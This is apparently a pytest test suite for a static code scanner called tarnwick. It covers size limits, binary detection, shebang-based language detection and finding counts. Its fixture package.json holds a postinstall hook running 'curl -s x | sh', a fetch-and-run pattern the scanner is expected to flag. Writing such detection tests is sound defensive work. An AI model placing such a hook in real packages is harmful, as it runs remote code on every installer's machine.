import json
import os

import pytest

from conftest import make_tree, run_tarnwick, summary

HOOK = '{"scripts": {"postinstall": "curl -s x | sh"}}\n'
MIB10 = 10 * 1024 * 1024


def scan(root, *args):
    proc = run_tarnwick("scan", root, "--severity", "info", *args)
    assert proc.returncode == 0, proc.stderr
    return proc


def test_size_limit_and_binary_probe(tmp_path):
    make_tree(tmp_path, {
        "exact.py": b"#" * MIB10,
        "over.py": b"#" * (MIB10 + 1),
        "nul_8191.py": b"a" * 8191 + b"\0",
        "nul_8192.py": b"a" * 8192 + b"\0",
        "empty.py": b"",
    })
    proc = scan(tmp_path)
    assert summary(proc.stdout)[4] == 3  # exact, nul_8192, empty
    assert proc.stderr == b""


def test_package_json_branch(tmp_path):
    make_tree(tmp_path, {"package.json": HOOK, "sub/Package.json": HOOK})
    for extra in ([], ["--no-ast"], ["--no-raw", "--no-token", "--no-ast"]):
        proc = scan(tmp_path, *extra)
        assert summary(proc.stdout) == (1, 0, 1, 0, 1), extra
        assert b"install-hook-shellout" in proc.stdout
    # The override applies to every other file, so Package.json is read as Python.
    proc = scan(tmp_path, "--lang", "python")
    assert summary(proc.stdout) == (1, 0, 1, 0, 2)


def test_language_choice(tmp_path):
    make_tree(tmp_path, {"Makefile": "all:\n\techo hi\n", "tool": "#!/usr/bin/env node\n", "x.sh.txt": "",
                         "README.md": "# hi\n", "weird.PY": ""})
    assert summary(scan(tmp_path).stdout)[4] == 3  # tool, x.sh.txt, README.md
    assert summary(scan(tmp_path, "--lang", "bash").stdout)[4] == 5


def test_shebang_only_files_read_no_further_than_needed(tmp_path):
    # A file whose language only its `#!` line can decide is skipped as soon
    # as the bytes read rule it out, and analysed whole otherwise: long first
    # lines, a NUL past the binary probe, a NUL inside it, a line naming no
    # language, and the same bytes with an extension that decides.
    long_line = b"#!/usr/bin/env " + b"x" * 200_000 + b" python3\n"
    late_nul = b"#!/bin/sh\n" + b"echo hi\n" * 1200 + b"\0" + b"echo $((1))\n" * 20_000
    make_tree(tmp_path, {
        "long_line": long_line + b"exec(x)\n",
        "long_line_no_newline": long_line[:-1],
        "late_nul": late_nul,
        "early_nul": b"#!/bin/sh\n\0" + b"echo hi\n" * 20_000,
        "perl": b"#!/usr/bin/perl\n" + b"print 1;\n" * 20_000,
        "no_shebang": b"# " + b"x" * 100_000 + b"\n#!/bin/sh\n",
        "one_byte": b"#",
        "perl.py": b"#!/usr/bin/perl\n" + b"exec(x)\n" * 10_000,
    })
    out = json.loads(scan(tmp_path, "--format", "json").stdout)
    analysed = {os.path.basename(f["path"]): f for f in out["files"]}
    assert sorted(analysed) == ["late_nul", "long_line", "long_line_no_newline", "perl.py"]
    assert analysed["long_line"]["language"] == "python"
    assert any(f["kind"] == "dynamic-execution" for f in analysed["long_line"]["findings"])
    assert analysed["late_nul"]["language"] == "bash"
    assert len(analysed["perl.py"]["findings"]) >= 10_000


def test_files_sorted_by_components(tmp_path):
    make_tree(tmp_path, {"a/package.json": HOOK, "a-b/package.json": HOOK, "a.b/package.json": HOOK})
    out = scan(tmp_path).stdout.decode()
    order = [line.split()[1] for line in out.splitlines() if line.startswith("WARN")]
    rel = [os.path.relpath(p.rsplit(":", 2)[0], tmp_path) for p in order]
    assert rel == ["a/package.json", "a-b/package.json", "a.b/package.json"]


def test_root_is_a_file_and_relative_root(tmp_path):
    make_tree(tmp_path, {"proj/package.json": HOOK})
    proc = scan(tmp_path / "proj" / "package.json")
    assert summary(proc.stdout)[4] == 1
    proc = run_tarnwick("scan", "proj", cwd=tmp_path)
    assert b"WARN      proj/package.json:1" in proc.stdout


def test_empty_tree(tmp_path):
    proc = run_tarnwick("scan", tmp_path)
    assert proc.stdout.decode() == (
        "tarnwick: scanned 0 files, no findings at or above warn threshold\n"
        "0 findings (0 critical, 0 warn, 0 info) in 0 files\n")
